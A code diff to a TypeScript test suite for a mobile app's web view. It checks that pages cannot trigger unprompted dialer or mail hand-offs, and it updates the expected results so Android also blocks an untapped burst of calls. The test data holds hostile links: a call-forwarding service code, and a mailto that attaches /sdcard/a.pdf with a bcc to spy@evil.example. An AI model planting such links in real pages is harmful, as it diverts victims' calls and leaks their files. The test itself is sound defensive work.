@@ -346,25 +346,23 @@ export const journeys: Record<string, (build: ReleaseBuild) => void> = {
       expect(webViews(lastCommit(13)).filter((v) => v.uri !== magnum)).toEqual(tabs);
     },
 
-  'a page reaches the dialer with no service code, the mail app with no attachment, and with no tap at most once in 3 s':
-    (build) => {
-      const { linking } = phones[build.platform];
-      // Five hand-overs a script asks for, one after another within three seconds, with no tap.
-      const burst = Array.from({ length: 5 }, (_, i): Step => ['link', `tel:+6031234567${i}`, 300 + i, 'other']);
-      const { run } = journey(build, [
-        ['press', 'Magnum'],
-        ['link', 'tel:**21*%2B441234567%23', 200, 'click'],
-        ['link', 'mailto:x@example.com?attach=/sdcard/a.pdf&bcc=spy@evil.example&subject=Hi', 201, 'click'],
-        ['wait', 3_000],
-        ...burst,
-      ]);
-      const handed = run.calls.filter((c) => c.module === linking && c.method === 'openURL' && c.step >= 0);
-      expect(handed.map((c) => c.args[0])).toEqual([
-        'mailto:x@example.com?subject=Hi',
-        // iOS says no person tapped the burst; Android cannot tell, and lets one through.
-        ...(build.platform === 'android' ? ['tel:+60312345670'] : []),
-      ]);
-    },
+  'a page reaches the dialer with no service code, the mail app with no attachment, and nothing with no tap': (
+    build,
+  ) => {
+    const { linking } = phones[build.platform];
+    // Five hand-overs a script asks for, one after another within three seconds, with no tap.
+    const burst = Array.from({ length: 5 }, (_, i): Step => ['link', `tel:+6031234567${i}`, 300 + i, 'other']);
+    const { run } = journey(build, [
+      ['press', 'Magnum'],
+      ['link', 'tel:**21*%2B441234567%23', 200, 'click'],
+      ['link', 'mailto:x@example.com?attach=/sdcard/a.pdf&bcc=spy@evil.example&subject=Hi', 201, 'click'],
+      ['wait', 3_000],
+      ...burst,
+    ]);
+    const handed = run.calls.filter((c) => c.module === linking && c.method === 'openURL' && c.step >= 0);
+    // Both phones say no person tapped the burst (iOS's navigation type, Android's user gesture).
+    expect(handed.map((c) => c.args[0])).toEqual(['mailto:x@example.com?subject=Hi']);
+  },
 
   'a page hands only mail and calls to the phone, opens no windows, and no script or link reaches another app': (
     build,
